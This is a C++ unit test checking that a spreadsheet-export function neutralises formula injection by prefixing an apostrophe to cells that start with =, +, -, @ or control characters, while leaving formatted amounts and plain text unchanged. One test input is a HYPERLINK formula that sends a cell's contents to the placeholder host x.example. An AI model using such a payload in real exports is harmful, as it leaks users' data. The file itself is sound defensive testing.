#include "platform/text/SpreadsheetText.h"

#include <gtest/gtest.h>

// What a spreadsheet would take for a formula gets the apostrophe; an amount as the program writes
// it, a plain text and an empty cell stay as they are.
TEST(SpreadsheetCell, GuardsWhatASpreadsheetWouldReadAsAFormula) {
    struct Case {
        const char* cell;
        const char* written;
    };
    const Case cases[] = {
        {"=1+1", "'=1+1"},
        {"+43 1 234", "'+43 1 234"},
        {"-1+1", "'-1+1"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"=HYPERLINK(\"http://x.example/?\"&A1;\"Lohn\")", "'=HYPERLINK(\"http://x.example/?\"&A1;\"Lohn\")"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "'\r=1+1"},
        {"-5", "'-5"},
        {"-166,6", "'-166,6"},
        {"-1.23,45", "'-1.23,45"},
        {"-1.234.,56", "'-1.234.,56"},
        {"-,56", "'-,56"},
        {"-166,68", "-166,68"},
        {"-1.234.567,80", "-1.234.567,80"},
        {"-1234567,80", "-1234567,80"},
        {"166,68", "166,68"},
        {"Wien", "Wien"},
        {"", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.cell);
        EXPECT_EQ(platform::spreadsheetCell(c.cell), c.written);
    }
}
